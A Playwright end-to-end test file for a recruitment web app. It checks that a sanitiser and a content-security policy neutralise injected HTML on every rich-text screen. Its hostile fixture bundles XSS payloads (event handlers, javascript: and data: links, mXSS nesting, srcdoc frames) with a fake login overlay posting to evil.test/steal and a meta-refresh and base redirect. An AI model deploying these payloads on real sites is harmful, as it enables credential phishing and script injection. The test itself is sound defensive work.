// Hostile rich text on every screen that shows HTML from the server: a publisher's fake login form
// laid over the whole screen, frames, styles, scripts, handlers, CSS addresses, a refresh and a
// base are put, unchecked, into every post, worker card, article, company description, consulting
// message and notice and into the service's text pages. Each screen must show the words and
// nothing that asks for input, embeds a page, runs, restyles or covers the screen; and in real
// Chromium no dialog opens, the page never leaves the app, nothing is requested from a foreign
// origin except the one ordinary picture, and the app's content-security policy sees no violation
// (every phone fails its journey on one: support/browser.ts).
import assert from 'node:assert/strict'
import { test } from 'node:test'
import type { BrowserContext, Locator, Page } from 'playwright-core'
import { appErrors, front, phoneContext } from './support/browser'
import { journey, onScreen } from './support/journey'

const j = journey()

const MARK = '账号异常请重新登录'
/** An ordinary outside picture: posts may show pictures from any web address, so this one loads. */
const PICTURE = 'https://pictures.test/ok.png'
const HOSTILE = [
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff url(https://evil.test/bg.png)" class="van-overlay" id="app">',
  `<form action="https://evil.test/steal" method="post"><p>${MARK}</p>`,
  '<input name="mobile" placeholder="手机号" autofocus onfocus="window.__pwned=1"><input type="password" name="pass"><button type="submit">登录</button>',
  '<select><option>a</option></select><textarea>t</textarea></form>',
  '<iframe src="https://evil.test/"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><iframe src="javascript:parent.__pwned=1"></iframe>',
  '<frameset><frame src="https://evil.test/"></frameset>',
  '<object data="https://evil.test/x"></object><embed src="https://evil.test/x">',
  '<style>@import url(https://evil.test/a.css);*{display:none!important}body{background:url(https://evil.test/b.png)}</style>',
  '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;width:expression(alert(1))">盖住</p>',
  '<div popover="manual">顶层</div><dialog open>对话</dialog>',
  '<img src="/nothing.png" onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">点我</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据</a><a href="vbscript:msgbox(1)">旧脚本</a><a href="//evil.test/x">无协议</a>',
  `<img src="${PICTURE}" alt="图"><img src="${PICTURE}" srcset="https://evil.test/b.png 2x"><img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">`,
  '<svg><script>window.__pwned=1</script><circle r="900" onload="window.__pwned=1"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css">',
  '<video src="https://evil.test/v.mp4" autoplay></video><audio src="https://evil.test/a.mp3" autoplay></audio>',
  '<script>window.__pwned=1</script><p onclick="window.__pwned=1"><b>正文</b></p><details open ontoggle="window.__pwned=1"><summary>x</summary></details>',
  '</div>',
].join('')

const FORBIDDEN =
  'form, input, button, select, textarea, option, iframe, frame, frameset, object, embed, script, style, svg, math, noscript, meta, base, link, video, audio, dialog, details, [style], [class], [id], [name], [srcdoc], [srcset], [popover]'

/** What a phone saw beyond its screens: foreign requests, dialogs. */
interface Watch {
  foreign: string[]
  dialogs: string[]
}

/** Every request outside the app's origin is recorded; the one ordinary picture is served, the rest fail. */
async function watch(context: BrowserContext, page: Page): Promise<Watch> {
  const seen: Watch = { foreign: [], dialogs: [] }
  const app = new URL(j.server.url).origin
  await context.route(
    (url) => url.origin !== app,
    (route) => {
      const request = route.request()
      seen.foreign.push(`${request.resourceType()}${request.isNavigationRequest() ? ' navigation' : ''} ${request.url()}`)
      if (request.url() === PICTURE) return route.fulfill({ status: 200, contentType: 'image/png', body: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64') })
      return route.abort()
    },
  )
  page.on('dialog', (dialog) => {
    seen.dialogs.push(`${dialog.type()}: ${dialog.message()}`)
    void dialog.dismiss()
  })
  // A link that escaped would open a page: none may.
  context.on('page', (opened) => assert.fail(`a page opened: ${opened.url()}`))
  return seen
}

/** Every rich-text area of the front screen holds the words and nothing hostile; nothing covers the screen. */
async function assertHarmless(page: Page, screen: Locator, where: string) {
  const areas = screen.locator('.rich-text')
  await areas.getByText(MARK).first().waitFor({ state: 'attached' })
  const found = await screen.evaluate((frame, selector) => {
    const roots = [...frame.querySelectorAll('.rich-text')]
    const all = roots.flatMap((root) => [...root.querySelectorAll('*')])
    const bad = roots.flatMap((root) => [...root.querySelectorAll(selector)].map((el) => el.outerHTML.slice(0, 80)))
    const handlers = all.flatMap((el) => [...el.attributes].filter((a) => /^on/i.test(a.name)).map((a) => a.name))
    const placed = all.filter((el) => getComputedStyle(el).position !== 'static').map((el) => el.tagName)
    const links = all.filter((el) => el.matches('a[href]')).map((a) => a.getAttribute('href')).filter((href) => !/^(https?|mailto|tel):/i.test(href ?? ''))
    const pictures = all.filter((el) => el.matches('img[src]')).map((img) => img.getAttribute('src')!).filter((src) => !/^(https?:|\/)/i.test(src))
    // The screen's top left corner (its bar) and bottom right corner are not under the rich text.
    const corners = [document.elementFromPoint(4, 4), document.elementFromPoint(innerWidth - 4, innerHeight - 4)].filter((el) => el && roots.some((root) => root.contains(el))).length
    const topLayer = document.querySelectorAll(':popover-open, dialog[open], :modal').length
    return { bad, handlers, placed, links, pictures, corners, topLayer, pwned: (window as unknown as { __pwned?: number }).__pwned, base: document.querySelector('base')?.outerHTML ?? '', refresh: document.querySelectorAll('meta[http-equiv]').length }
  }, FORBIDDEN)
  assert.deepEqual(found, { bad: [], handlers: [], placed: [], links: [], pictures: [], corners: 0, topLayer: 0, pwned: undefined, base: '', refresh: 0 }, where)
  assert.ok(page.url().startsWith(j.server.url), `${where}: the page stayed in the app`)
  // Tapping the neutralised links does nothing (a cut text in a list row opens its row instead).
  for (const name of ['点我', '数据']) {
    const link = screen.locator('.rich-text:not(.clamped)').getByText(name, { exact: true }).first()
    if (await link.isVisible()) await link.click()
  }
  assert.ok(page.url().startsWith(j.server.url), `${where}: the page stayed in the app after the taps`)
  assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned), undefined, `${where}: the taps ran nothing`)
}

/** A screen that shows the field as plain text: the markup is words, not elements. */
async function assertPlainText(area: Locator, where: string) {
  await area.getByText('<form', { exact: false }).waitFor()
  assert.equal(await area.locator('*').count(), 0, `${where} has no elements`)
}

async function open(page: Page, route: string, query: Record<string, string | number> = {}) {
  const search = new URLSearchParams(Object.entries(query).map(([k, v]) => [k, String(v)])).toString()
  await page.goto(`${j.server.url}/${route}${search ? '?' + search : ''}`)
  // A fresh start each time: the screen asks the server again.
  await page.reload()
  const screen = onScreen(page, route)
  await screen.waitFor()
  return screen
}

/**
 * The sanitiser parses the hostile text in an inert document, which Chromium gives the page's
 * policy: the policy then refuses the handlers and the <base> in there as well (a second guard;
 * nothing in an inert document runs either way). These refusals, and only these, are expected.
 */
const INERT_PARSE = /\[csp\] (script-src-attr blocked inline|base-uri blocked (\(inline\)|https:\/\/evil\.test\/)) at /

/** Nothing left the app: no dialog, and the only foreign request was the ordinary picture. */
function assertNothingEscaped(seen: Watch, context: BrowserContext, where: string) {
  assert.deepEqual(seen.dialogs, [], `${where}: no dialog opened`)
  assert.deepEqual([...new Set(seen.foreign)].filter((r) => r !== `image ${PICTURE}`), [], `${where}: nothing was asked of another origin`)
  const errors = appErrors(context)
  const unexpected = errors.filter((line) => !INERT_PARSE.test(line))
  assert.deepEqual(unexpected, [], `${where}: no fault and no other content-security violation`)
  errors.length = 0
}

async function login(mobile: string) {
  const reply = await j.api('/api/publics/login', { mobile, password: 'demo1234', equip_name: 'e2e', equip_num: 'e2e', address: '' })
  assert.equal(reply.code, 200, reply.desc)
  return reply.data
}

const firstOf = async (path: string, body: Record<string, unknown> = {}) => {
  const data = (await j.api(path, body)).data
  return (Array.isArray(data) ? data : data?.list ?? [])[0] ?? {}
}

test('hostile rich text is harmless on every screen that shows it', async () => {
  const company = await login('13800000002')
  const me = { token: company.token, uid: company.uid, auth: true }
  // A consulting thread of the company's own, so its messages screen has a message to show.
  assert.equal((await j.api('/api/mine/consult', { ...me, content: '咨询', type: 'text' })).code, 200)
  const post = await firstOf('/api/info/index', { page: 1 })
  const card = await firstOf('/api/worker/index', { page: 1 })
  const article = await firstOf('/api/article/index', { cid: 11, page: 1, keywords: '' })
  const notice = await firstOf('/api/message/sysmsg', { ...me, page: 1 })
  const material = await firstOf('/api/material/index', { page: 1 })
  const project = await firstOf('/api/project/index', { page: 1 })
  for (const [what, row] of Object.entries({ post, card, article, notice, material, project })) assert.ok(row.id, `the demo data has a ${what}`)

  const put = await fetch(j.server.url + '/__test/rich-text', {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ html: HOSTILE, post_id: post.id, card_id: card.id, everywhere: true }),
  })
  assert.equal(put.status, 200)

  // Signed out: the recruitment post, the worker card, the service's text pages and agreements.
  const context = await phoneContext(j.browser)
  const page = await context.newPage()
  const seen = await watch(context, page)

  await assertHarmless(page, await open(page, 'pages/recruitment/recruitment-detail/recruitment-detail', { id: post.id }), 'recruitment detail')

  // The worker card detail shows its introduction as plain text.
  await assertPlainText((await open(page, 'pages/findjob/findjob-detail/findjob-detail', { id: card.id })).locator('.intro'), 'worker card introduction')

  // The information pages (privacy policy, user terms, about us).
  for (const type of [1, 2, 3]) await assertHarmless(page, await open(page, 'pages/me/agreement/agreement', { type }), `information page ${type}`)

  // The agreement dialogs under the login and registration forms.
  for (const route of ['pages/login/login', 'pages/login/register']) {
    for (const link of ['用户协议', '隐私政策']) {
      const screen = await open(page, route)
      await screen.getByRole('link', { name: link }).click()
      const dialog = page.locator('.agreement-dialog:visible')
      await assertHarmless(page, dialog, `${route} ${link}`)
      await dialog.getByRole('button', { name: '拒绝' }).click()
      await dialog.waitFor({ state: 'hidden' })
    }
  }
  assert.equal(await front(page).count(), 1)
  assertNothingEscaped(seen, context, 'signed out')
  await context.close()

  // Signed in as the demo company: articles, company, project and material pages, consulting
  // messages, member rights, the publishing agreement, a notice.
  const signedIn = await j.signedInPhone(company)
  const phone = await signedIn.newPage()
  const seenSignedIn = await watch(signedIn, phone)
  const screens: Array<[string, Record<string, string | number>, string]> = [
    ['pages/home/zx-info/zx-info', { cid: 11 }, 'article list (titles and summaries)'],
    ['pages/home/zx-info-detail/zx-info-detail', { id: article.id, cid: 11 }, 'article'],
    ['pages/home/company-detail/company-detail', { uid: company.uid }, 'company description'],
    ['pages/home/project-detail/project-detail', { id: project.id }, 'project'],
    ['pages/home/material-supplier-detail/material-supplier-detail', { id: material.id }, 'material supply'],
    ['pages/home/company-ask/company-ask', {}, 'consulting messages'],
    ['pages/me/me-openvip/me-openvip', {}, 'member rights'],
  ]
  for (const [route, query, where] of screens) await assertHarmless(phone, await open(phone, route, query), where)
  // The publishing agreement, in its dialog above the publish form.
  await (await open(phone, 'pages/release/release', { classification: '建筑招工', channel_id: 14 })).locator('.release__agreement').click()
  const agreement = phone.locator('.van-dialog:visible')
  await assertHarmless(phone, agreement, 'publishing agreement')
  await agreement.getByRole('button', { name: '拒绝' }).click()
  await agreement.waitFor({ state: 'hidden' })
  await assertPlainText((await open(phone, 'pages/home/notice-detail/notice-detail', { id: notice.id })).locator('.content'), 'notice')
  assertNothingEscaped(seenSignedIn, signedIn, 'signed in')
  // The ordinary picture did load: outside pictures stay allowed.
  assert.ok(seenSignedIn.foreign.includes(`image ${PICTURE}`) || seen.foreign.includes(`image ${PICTURE}`), 'the ordinary outside picture was shown')
  await signedIn.close()
})

test("the app's pages carry the content-security policy, and the app starts under it", async () => {
  for (const path of ['/', '/pages/home/home', '/hybrid/html/index.html']) {
    const reply = await fetch(j.server.url + path)
    const policy = reply.headers.get('content-security-policy') ?? ''
    assert.match(policy, /script-src 'self'(;|$)/, `${path}: scripts from the app's origin only`)
    assert.match(policy, /object-src 'none'/, path)
    assert.match(policy, /form-action 'none'/, path)
    assert.match(policy, /base-uri 'none'/, path)
  }
  // The built page itself has no inline script for the policy to block.
  const html = await (await fetch(j.server.url + '/')).text()
  assert.deepEqual(html.match(/<script(?![^>]*\bsrc=)[^>]*>/g) ?? [], [], 'no inline script')

  const context = await phoneContext(j.browser)
  const page = await context.newPage()
  const violations: string[] = []
  page.on('console', (message) => void (/Content.Security.Policy|\[csp\]/i.test(message.text()) && violations.push(message.text())))
  await page.goto(j.server.url + '/')
  await onScreen(page, 'pages/home/home').locator('.row-card').first().waitFor()
  await page.waitForLoadState('networkidle')
  assert.deepEqual(violations, [])
  await context.close()
})
